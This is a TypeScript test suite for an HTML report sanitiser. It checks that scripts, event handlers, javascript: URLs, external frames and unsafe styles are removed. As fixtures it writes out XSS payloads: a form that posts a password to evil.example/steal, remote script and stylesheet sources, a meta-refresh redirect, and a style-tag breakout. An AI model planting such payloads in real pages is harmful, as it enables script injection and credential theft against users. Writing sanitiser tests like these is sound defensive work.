import { describe, expect, it } from 'vitest';
import { cleanReportOf, reportDocument } from '../CleanReport';
import { cleanReportMarkup } from './cleanReportMarkup';

/** The report as the viewer's frame gets it: cleaned in the sanitiser, its sheets written under `nonce`. */
function sanitizeReportHtml(html: string, nonce?: string): string {
  return reportDocument(cleanReportOf(cleanReportMarkup(html)), nonce);
}

const REPORT =
  '<html><head><style nonce="guess">td{border:1px solid}</style><script>alert(1)</script></head>' +
  '<body><img src="x.png" onerror="alert(2)"><p>Über</p></body></html>';

/** A report with `head` in its head and `body` between two texts that must stay. */
function report(head: string, body: string): string {
  return `<html><head>${head}</head><body><p>before</p>${body}<p>after</p></body></html>`;
}

describe('sanitizeReportHtml', () => {
  it('drops scripts and handlers and keeps the text', () => {
    const clean = sanitizeReportHtml(REPORT);
    expect(clean).not.toMatch(/<script|onerror|alert/);
    expect(clean).toContain('<p>Über</p>');
  });

  it.each<[string, string, string]>([
    ['form', '', '<form action="https://evil.example/steal"><input name="pw"></form>'],
    ['iframe', '', '<iframe src="https://evil.example/"></iframe>'],
    ['object', '', '<object data="https://evil.example/x.swf"></object>'],
    ['embed', '', '<embed src="https://evil.example/x.swf">'],
    ['base', '<base href="https://evil.example/">', ''],
    ['meta', '<meta http-equiv="refresh" content="0;url=https://evil.example/">', ''],
    ['link', '<link rel="stylesheet" href="https://evil.example/x.css">', ''],
    [
      'script',
      '<script>parent.postMessage(1, "*")</script>',
      '<script src="https://evil.example/x.js"></script>',
    ],
  ])('removes every <%s>, and keeps the text around it', (tag, head, body) => {
    const clean = sanitizeReportHtml(report(head, body), 'n0nce');
    expect(clean).not.toMatch(new RegExp(`<${tag}\\b`, 'i'));
    expect(clean).not.toContain('evil.example');
    expect(clean).toContain('<p>before</p>');
    expect(clean).toContain('<p>after</p>');
  });

  it.each<[string, string]>([
    ['onclick', '<p onclick="alert(1)">x</p>'],
    ['onerror', '<img src="x.png" onerror="alert(1)">'],
    ['onload', '<svg onload="alert(1)"></svg>'],
    ['onmouseover', '<a href="#top" onmouseover="alert(1)">x</a>'],
    ['onfocus', '<input autofocus onfocus="alert(1)">'],
    ['onanimationstart', '<div style="animation:x" onanimationstart="alert(1)">x</div>'],
    ['a script URL', '<a href="javascript:alert(1)">x</a>'],
  ])('removes %s', (_name, body) => {
    const clean = sanitizeReportHtml(report('', body), 'n0nce');
    expect(clean).not.toMatch(/\son\w+=|javascript:|alert/i);
    expect(clean).toContain('<p>after</p>');
  });

  it.each([
    ['the page nonce', 'n0nce', '<style nonce="n0nce">td{border:1px solid}</style>'],
    ['no nonce', undefined, '<style>td{border:1px solid}</style>'],
  ])('keeps the report style sheet with %s, never the one the report brought', (_name, nonce, expected) => {
    const clean = sanitizeReportHtml(REPORT, nonce);
    expect(clean).toContain(expected);
    expect(clean).not.toContain('guess');
  });

  it('hands back markup with no style to trip the page, and the sheets as text', () => {
    const clean = cleanReportMarkup(
      '<html><head><style>td{border:1px solid}</style></head><body><style>b{color:red}</style><p style="color:red">x</p></body></html>',
    );
    expect(clean.html).not.toMatch(/<style|\sstyle=/i);
    expect(clean.sheets).toEqual([
      'td{border:1px solid}',
      'b{color:red}',
      '[data-dedadi-style="0"]{color:red !important}',
    ]);
  });

  it('writes no "<" of a sheet back as markup, so no sheet ends its element', () => {
    const clean = sanitizeReportHtml('<style>p[title="<"]{color:red}</style><p>x</p>', 'n0nce');
    expect(clean).toContain('<style nonce="n0nce">p[title="\\3c "]{color:red}</style>');
    const forged = reportDocument(
      cleanReportOf({ html: '<p>x</p>', sheets: ['</style><script>1</script>'] }),
      'n',
    );
    expect(forged).not.toMatch(/<script/i);
  });
});

describe('style attributes of a report', () => {
  const ruleOf = (declaration: string): string => {
    const clean = sanitizeReportHtml(`<p style="${declaration}">x</p>`, 'n0nce');
    expect(clean).not.toMatch(/\sstyle=/);
    return /<style nonce="n0nce">(.*?)<\/style>/s.exec(clean)?.[1] ?? '';
  };

  it.each([
    ['color: red', 'color:red !important'],
    ['text-align:right', 'text-align:right !important'],
    ['background-color: #ffeeee', 'background-color:'],
    ['font-weight: bold', 'font-weight:bold !important'],
    ['border-top: 1px solid black', 'border-top'],
    ['padding-left: 4px', 'padding-left:4px !important'],
    ['width: 50%', 'width:50% !important'],
    ['white-space: nowrap', 'white-space:nowrap !important'],
    ['display: none', 'display:none !important'],
    ['table-layout: fixed', 'table-layout:fixed !important'],
  ])('keeps %s', (declaration, kept) => {
    expect(ruleOf(declaration)).toContain(kept);
  });

  it.each([
    ['position: fixed'],
    ['z-index: 99'],
    ['transform: rotate(3deg)'],
    ['background-image: url(https://cdn.example.com/x.png)'],
    ['border-image-source: url(x.png)'],
    ['cursor: pointer'],
    ['font-family: "a\\62 c"'],
  ])('drops %s', (declaration) => {
    expect(ruleOf(declaration)).toBe('');
  });

  it('ties each kept rule to its own element and keeps the element text', () => {
    const clean = sanitizeReportHtml(
      '<table><tr><td style="color:red;position:fixed" data-dedadi-style="0">-5</td></tr></table><b style="text-align:right">t</b>',
      'n0nce',
    );
    const doc = new DOMParser().parseFromString(clean, 'text/html');
    const marked = [...doc.querySelectorAll('[data-dedadi-style]')].map((e) => [
      e.textContent,
      e.getAttribute('data-dedadi-style'),
    ]);
    expect(marked).toEqual([
      ['-5', '0'],
      ['t', '1'],
    ]);
    const sheet = doc.querySelector('style[nonce="n0nce"]')?.textContent ?? '';
    expect(sheet).toContain('[data-dedadi-style="0"]{color:red !important}');
    expect(sheet).not.toContain('position');
  });
});
